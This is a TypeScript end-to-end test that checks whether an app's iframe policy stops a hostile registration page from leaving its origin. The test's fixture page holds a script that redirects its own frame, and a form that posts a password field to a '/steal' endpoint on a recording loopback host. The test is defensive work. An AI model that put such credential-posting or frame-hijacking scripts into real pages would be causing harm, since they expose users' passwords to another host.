// A registration page turned hostile: its script moves its own frame, or posts a form, to another
// host. The app's page allows frames of the registration origin only, so neither reaches it.
import assert from 'node:assert/strict';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { after, afterEach, before, beforeEach, describe, test } from 'node:test';

import { launchBrowser, type RunningApp, type RunningBrowser, startApp } from './harness';
import { sleep } from './scan_steps';

/** Another host on loopback that records whatever reaches it. */
async function startOtherHost() {
  const received: string[] = [];
  const server: Server = createServer((req, res) => {
    received.push(`${req.method} ${req.url}`);
    res.writeHead(200, { 'Content-Type': 'text/html' });
    res.end('<h1>Another host</h1>');
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const { port } = server.address() as AddressInfo;
  return {
    origin: `http://127.0.0.1:${port}`,
    received,
    close: () => new Promise<void>((resolve) => server.close(() => resolve())),
  };
}

function hostilePage(script: string, otherOrigin: string): string {
  return `<!doctype html><title>Register</title><h1>Create your Ostrel account</h1>
<form id="steal" method="post" action="${otherOrigin}/steal"><input name="password" value="p"></form>
<script>setTimeout(function () { ${script} }, 200);</script>`;
}

describe('a registration page that tries to leave its origin', () => {
  let app: RunningApp;
  let other: Awaited<ReturnType<typeof startOtherHost>>;
  let run: RunningBrowser;
  before(async () => {
    app = await startApp();
    other = await startOtherHost();
  });
  after(async () => {
    await other.close();
    await app.close();
  });
  beforeEach(async () => {
    other.received.length = 0;
    app.sandbox.reset();
    run = await launchBrowser();
  });
  afterEach(async () => run.close());

  for (const [name, script] of [
    ['moves its frame', `location.href = '${'{{other}}'}/moved';`],
    ['posts a form', "document.getElementById('steal').submit();"],
  ] as const) {
    test(`a page that ${name} reaches nothing`, async () => {
      // The sandbox serves it: a page Playwright fulfils counts as a public one, and Chromium
      // would refuse its steps to loopback hosts on that ground alone.
      app.sandbox.misbehave('register', {
        body: hostilePage(script.replaceAll('{{other}}', other.origin), other.origin),
        times: 1,
      });
      await run.page.goto(`${app.appUrl}/signUp`);
      await run.page.locator('iframe').waitFor();
      while (app.sandbox.requests('register').length === 0) await sleep(50);
      // The page's script runs 200 ms after it loads; the other host would hear at once.
      await sleep(2000);
      assert.deepEqual(other.received, []);
      assert.equal(
        await run.page.locator('iframe').first().getAttribute('src'),
        `${app.sandbox.origin}/account/mobile_register`,
      );
    });
  }
});
